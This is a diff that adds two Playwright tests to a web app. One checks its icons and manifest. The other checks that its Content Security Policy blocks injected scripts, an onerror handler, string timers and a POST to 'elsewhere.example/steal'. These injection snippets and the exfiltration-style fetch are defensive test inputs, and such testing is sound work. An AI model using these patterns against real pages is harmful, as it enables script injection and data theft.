@@ -7,6 +7,66 @@ test.describe('start-up', () => {
     await expect(page).toHaveURL(/#\/login$/)
   })
 
+  test('has a favicon and the manifest’s icons, and asks for nothing that is missing', async ({
+    page,
+  }) => {
+    const missing: string[] = []
+    page.on('response', (response) => {
+      if (response.status() >= 400) missing.push(response.url())
+    })
+    await page.goto('/')
+    await expect(page).toHaveURL(/#\/login$/)
+    const icon = await page.locator('link[rel="icon"]').getAttribute('href')
+    const manifest = await (await page.request.get('/manifest.webmanifest')).json()
+    const icons = (manifest.icons as { src: string; sizes: string }[]).map((i) => i.src)
+    expect(manifest.icons.map((i: { sizes: string }) => i.sizes)).toEqual(
+      expect.arrayContaining(['192x192', '512x512']),
+    )
+    for (const src of [icon!, ...icons]) {
+      const reply = await page.request.get(new URL(src, page.url()).href)
+      expect(reply.status(), src).toBe(200)
+    }
+    expect(missing).toEqual([])
+  })
+
+  test('runs no script that gets into the page, and connects only to its back-end', async ({
+    page,
+  }) => {
+    const refused: string[] = []
+    page.on('console', (message) => {
+      if (/Content Security Policy/i.test(message.text())) refused.push(message.text())
+    })
+    await page.goto('/')
+    await expect(page).toHaveURL(/#\/login$/)
+    const outcome = await page.evaluate(async () => {
+      const flags = window as unknown as Record<string, unknown>
+      const inline = document.createElement('script')
+      inline.textContent = 'window.injectedInline = true'
+      document.body.append(inline)
+      const handler = document.createElement('img')
+      handler.setAttribute('src', 'data:,x')
+      handler.setAttribute('onerror', 'window.injectedHandler = true')
+      document.body.append(handler)
+      // A timer given as text is code from a string, like eval.
+      ;(setTimeout as (code: string, ms: number) => number)('window.injectedTimer = true', 0)
+      const foreign = await fetch('https://elsewhere.example/steal', { method: 'POST' }).then(
+        () => 'sent',
+        () => 'refused',
+      )
+      await new Promise((resolve) => setTimeout(resolve, 200))
+      return {
+        inline: flags.injectedInline === true,
+        handler: flags.injectedHandler === true,
+        evaluated: flags.injectedTimer === true,
+        foreign,
+      }
+    })
+    expect(outcome).toEqual({ inline: false, handler: false, evaluated: false, foreign: 'refused' })
+    expect(refused.length).toBeGreaterThan(0)
+    // The app itself runs under the policy: the login page talks to its back-end.
+    await expect(page.getByTestId('login-submit')).toBeVisible()
+  })
+
   test('asks for portrait and stays on its first page when the back key is pressed', async ({
     page,
   }) => {
